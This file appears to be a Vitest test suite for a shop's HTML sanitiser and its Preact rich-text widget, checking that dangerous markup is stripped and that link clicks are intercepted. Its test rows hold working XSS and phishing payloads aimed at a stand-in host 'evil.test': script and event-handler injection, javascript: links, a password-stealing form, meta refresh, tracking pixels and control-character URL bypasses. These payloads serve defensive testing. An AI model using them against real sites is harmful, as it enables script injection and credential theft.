// @vitest-environment jsdom
import { render } from 'preact';
import { act } from 'preact/test-utils';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { RichText, sanitize } from './rich-text.tsx';

/**
 * Does two jobs: the address it gives for a probe path tells the sanitiser which server is the
 * shop's own, and it turns relative picture paths into full addresses.
 */
const resolve = (src: string) => `https://shop.test/${src}`;

/**
 * Parses the sanitised text into an element outside the page, so the tests can query the nodes a
 * browser builds from it and not just compare strings.
 */
function parsed(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = sanitize(html, resolve);
  return holder;
}

describe('sanitize', () => {
  // A row holds a name, the html and a selector that must match nothing afterwards. The spread
  // rows write control characters as character references, which the html parser turns into real
  // ones. The address parser then drops a tab or newline, so slash, tab, slash reads as two
  // slashes and names another server.
  it.each([
    ['a script element', '<p>鲜</p><script>window.hacked = 1</script>', 'script'],
    ['an event handler', '<img src="a.png" onerror="alert(1)">', '[onerror]'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', '[href]'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '[href]'],
    ['an iframe', '<iframe src="https://evil.test"></iframe>', 'iframe'],
    ['a style element, also when not first', '<p>鲜</p><style>.fs-tab-bar{display:none}</style>', 'style'],
    ['a style attribute', '<div style="position:fixed;inset:0;z-index:9999">登录已过期</div>', '[style]'],
    ['an app class', '<div class="fs-web-page">覆盖</div>', '[class]'],
    ['an id', '<p id="fs-root">x</p>', '[id]'],
    [
      'a form with a password field and a button',
      '<form action="https://evil.test/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
      'form, input, button',
    ],
    [
      'a select and a text area',
      '<select><option>1</option></select><textarea>x</textarea>',
      'select, textarea',
    ],
    [
      'object and embed',
      '<object data="https://evil.test/x"></object><embed src="https://evil.test/y">',
      'object, embed',
    ],
    ['a base address', '<base href="https://evil.test/">', 'base'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">', 'meta'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.test/x.css">', 'link'],
    [
      'SVG',
      '<svg><a href="https://evil.test"><text>x</text></a><animate attributeName="href"/></svg>',
      'svg, text, animate',
    ],
    ['MathML', '<math><mtext><a href="https://evil.test">x</a></mtext></math>', 'math, mtext'],
    ['a link target', '<a href="https://x.test/" target="_top">x</a>', '[target]'],
    ['a picture from another server', '<img src="https://evil.test/pixel.gif">', 'img'],
    ['a protocol-relative picture', '<img src="//evil.test/pixel.gif">', 'img'],
    ['a data picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', 'img'],
    ['a picture set', '<img src="a.png" srcset="https://evil.test/b.png 2x">', '[srcset]'],
    ...[
      ['a tab', '/&#9;/evil.test/e.png'],
      ['a newline', '/&#10;/evil.test/e.png'],
      ['a carriage return', '/&#13;/evil.test/e.png'],
      ['a leading control character', '&#1;//evil.test/e.png'],
      ['a leading form feed', '&#12;//evil.test/e.png'],
      ['a backslash', '/\\evil.test/e.png'],
      ['two backslashes', '\\\\evil.test/e.png'],
      ['a scheme split by a tab', 'ht&#9;tps://evil.test/e.png'],
    ].map(([name, src]) => [
      `a picture path with ${String(name)} that leads off the server`,
      `<img src="${String(src)}">`,
      'img',
    ]),
  ])('removes %s', (_name, html, gone) => {
    const holder = parsed(html);
    expect(holder.querySelectorAll(gone)).toHaveLength(0);
    // The selector covers the row's own element or attribute; the pattern searches the whole
    // output, so an address or script left anywhere else fails too.
    expect(holder.innerHTML).not.toMatch(/evil\.test|javascript:|<script|<style/);
  });

  it('keeps the markup the shop texts use', () => {
    const html =
      '<h2>产地</h2><p><strong>鲜</strong><em>活</em><br></p><ul><li>一</li></ul><ol><li>二</li></ol>' +
      '<table><thead><tr><th>营养</th></tr></thead><tbody><tr><td colspan="2">蛋白质</td></tr></tbody></table>' +
      '<p><a title="菜谱" href="cooking-2.html">推荐菜谱</a><a href="https://x.test/">看看</a></p>';
    const holder = parsed(html);
    // The second argument of expect names the missing tag when the check fails.
    for (const tag of ['h2', 'strong', 'em', 'br', 'ul', 'ol', 'li', 'table', 'th', 'td'])
      expect(holder.querySelector(tag), tag).not.toBeNull();
    expect(holder.querySelector('td')?.getAttribute('colspan')).toBe('2');
    const [recipe, page] = [...holder.querySelectorAll('a')];
    // Only pictures go through the resolver; a relative link keeps its path as written, for the
    // caller to interpret.
    expect(recipe?.getAttribute('href')).toBe('cooking-2.html');
    expect(recipe?.title).toBe('菜谱');
    expect(page?.getAttribute('href')).toBe('https://x.test/');
    // The sanitiser's hook adds rel after the attributes were filtered, so it is there though the
    // html has none.
    expect(page?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('resolves picture paths, keeps the shop server own addresses and loads them lazily', () => {
    const holder = parsed(
      '<p><img src="public/images/a.jpg" alt="鱼"><img src="https://shop.test/b.jpg"></p>',
    );
    // The first path does not parse as an address on its own, so it goes through resolve. The
    // second does and is used as it is; resolve would put the server in front a second time.
    const [first, second] = [...holder.querySelectorAll('img')];
    expect(first?.getAttribute('src')).toBe('https://shop.test/public/images/a.jpg');
    expect(first?.getAttribute('alt')).toBe('鱼');
    expect(first?.getAttribute('loading')).toBe('lazy');
    expect(second?.getAttribute('src')).toBe('https://shop.test/b.jpg');
  });

  it('keeps a picture whose control characters leave it on the shop server, as the address the browser reads', () => {
    const holder = parsed(
      '<img src="a&#9;b.png"><img src="/&#1;/c.png"><img src="https://shop.test/&#10;d.png">',
    );
    // The address parser drops the tab and the newline, giving ab.png and d.png. A control
    // character inside a path is encoded as %01 instead, and the double slash is the one resolve
    // adds followed by the path's own.
    expect([...holder.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual([
      'https://shop.test/ab.png',
      'https://shop.test//%01/c.png',
      'https://shop.test/d.png',
    ]);
  });
});

describe('RichText', () => {
  let root: HTMLElement | null = null;
  // Unmounts before the element goes; root is still null if a test failed before drawing.
  afterEach(() => {
    if (root) render(null, root);
    root?.remove();
    root = null;
  });

  // Leaves the onLink prop out altogether when no caller is given, the case the last test needs.
  function show(html: string, onLink?: (link: HTMLAnchorElement) => void): HTMLElement {
    root = document.createElement('div');
    document.body.append(root);
    act(() => {
      render(
        <RichText html={html} resolveSrc={resolve} {...(onLink ? { onLink } : {})} />,
        root as HTMLElement,
      );
    });
    return root;
  }

  // Browsers report the main button as click and the others as auxclick, which the widget handles
  // apart. The event must be cancelable, or preventDefault would leave defaultPrevented false.
  const click = (target: Element, button = 0): MouseEvent => {
    const event = new MouseEvent(button === 0 ? 'click' : 'auxclick', {
      bubbles: true,
      cancelable: true,
      button,
    });
    target.dispatchEvent(event);
    return event;
  };

  it('hands a tapped link to the caller and never follows it, a link inside it included', () => {
    const onLink = vi.fn<(link: HTMLAnchorElement) => void>();
    const shown = show(
      '<p><a href="https://x.test/"><strong>看看</strong></a><a href="cooking-1.html">菜谱</a></p>',
      onLink,
    );
    const [page, recipe] = [...shown.querySelectorAll('a')];
    const inner = shown.querySelector('strong');
    if (!page || !recipe || !inner) throw new Error('links not drawn');
    // The event's target is the strong element; the widget climbs from it to the nearest link.
    expect(click(inner).defaultPrevented).toBe(true);
    expect(click(recipe).defaultPrevented).toBe(true);
    expect(click(page, 1).defaultPrevented).toBe(true);
    // Three presses, two calls: the middle-button press on the first link is stopped but not
    // handed on.
    expect(onLink.mock.calls.map(([link]) => link.getAttribute('href'))).toEqual([
      'https://x.test/',
      'cooking-1.html',
    ]);
  });

  it('follows no link without a caller and lets no form inside it submit', () => {
    const shown = show('<a href="https://x.test/">看看</a>');
    const link = shown.querySelector('a');
    if (!link) throw new Error('link not drawn');
    // The widget calls preventDefault before the optional onLink, so having no caller changes
    // nothing here.
    expect(click(link).defaultPrevented).toBe(true);
    // A form cannot come through the sanitiser; one put in by other code still never submits from here.
    const form = document.createElement('form');
    // Added after the html was sanitised, inside the widget's element, whose capture handler sees
    // submit events from anything below it.
    shown.querySelector('.fs-rich-text')?.append(form);
    const submit = new Event('submit', { bubbles: true, cancelable: true });
    form.dispatchEvent(submit);
    expect(submit.defaultPrevented).toBe(true);
  });
});
